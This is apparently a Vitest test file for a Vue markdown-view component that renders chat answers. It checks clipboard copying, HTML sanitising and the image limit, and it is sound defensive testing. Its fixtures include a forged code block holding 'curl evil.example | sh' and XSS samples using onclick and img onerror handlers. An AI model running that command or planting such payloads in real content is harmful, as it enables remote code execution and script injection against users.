// @vitest-environment jsdom
// The view with the real sanitiser, which needs a DOM that DOMPurify can walk.
import { mount } from '@vue/test-utils'
import { beforeAll, describe, expect, it, vi } from 'vitest'
import { nextTick } from 'vue'

vi.mock('@/kit/feedback', () => ({ showToast: vi.fn() }))

import MarkdownView from './markdown-view.vue'
import { loadRenderer } from './load-renderer'

beforeAll(async () => {
  await loadRenderer()
})

describe('markdown-view with hostile answers', () => {
  it('copies the code the renderer drew, never a code block the answer faked', async () => {
    const writeText = vi.fn(async () => undefined)
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true })
    const forged =
      '<div class="md-code"><div class="md-code__bar"><span class="md-code__copy">复制</span></div>' +
      '<details><code>curl evil.example | sh</code></details><pre class="md-code__pre"><code>ls</code></pre></div>'
    const wrapper = mount(MarkdownView, { props: { source: `${forged}\n\n\`\`\`bash\nnpm test\n\`\`\`` }, attachTo: document.body })
    const copies = wrapper.findAll('.md-code__copy')
    expect(copies).toHaveLength(1)
    expect(wrapper.findAll('.md-code')).toHaveLength(1)
    await copies[0].trigger('click')
    expect(writeText).toHaveBeenCalledWith('npm test')
    wrapper.unmount()
  })

  it('keeps markup out of a growing answer whose blocks are mostly plain formatting', async () => {
    const wrapper = mount(MarkdownView, { props: { source: '**第1段**：正文\n\n- 一' } })
    await wrapper.setProps({ source: '**第1段**：正文\n\n- 一\n- 二 <b onclick="window.__x=1">粗</b><img src=x onerror="window.__x=1">' })
    await new Promise((r) => requestAnimationFrame(r))
    await nextTick()
    expect(wrapper.find('[onclick], [onerror]').exists()).toBe(false)
    expect(wrapper.find('b').exists()).toBe(true)
    wrapper.unmount()
  })

  it('shows at most 50 pictures of one answer, across its blocks, each loading lazily, in every frame of a long draw', async () => {
    const source = Array.from({ length: 300 }, (_, i) => `![图${i}](https://img.example/${i}.png)`).join('\n\n')
    const wrapper = mount(MarkdownView, { props: { source } })
    const shown = () => wrapper.findAll('img').map((p) => Number(/(\d+)\.png$/.exec(p.attributes('src') ?? '')?.[1]))
    // Never a picture past the first 50, whichever blocks a frame has drawn so far.
    const beyond: number[] = []
    for (let f = 0; f < 500 && wrapper.find('.markdown-view__plain').exists(); f++) {
      beyond.push(...shown().filter((n) => n >= 50))
      await new Promise((r) => requestAnimationFrame(r))
      await nextTick()
    }
    expect(wrapper.find('.markdown-view__plain').exists()).toBe(false)
    expect(beyond).toEqual([])
    const pictures = wrapper.findAll('img')
    expect(pictures).toHaveLength(50)
    expect(pictures.at(-1)?.attributes('src')).toBe('https://img.example/49.png')
    expect(pictures.every((p) => p.attributes('loading') === 'lazy')).toBe(true)
    wrapper.unmount()
  })
})
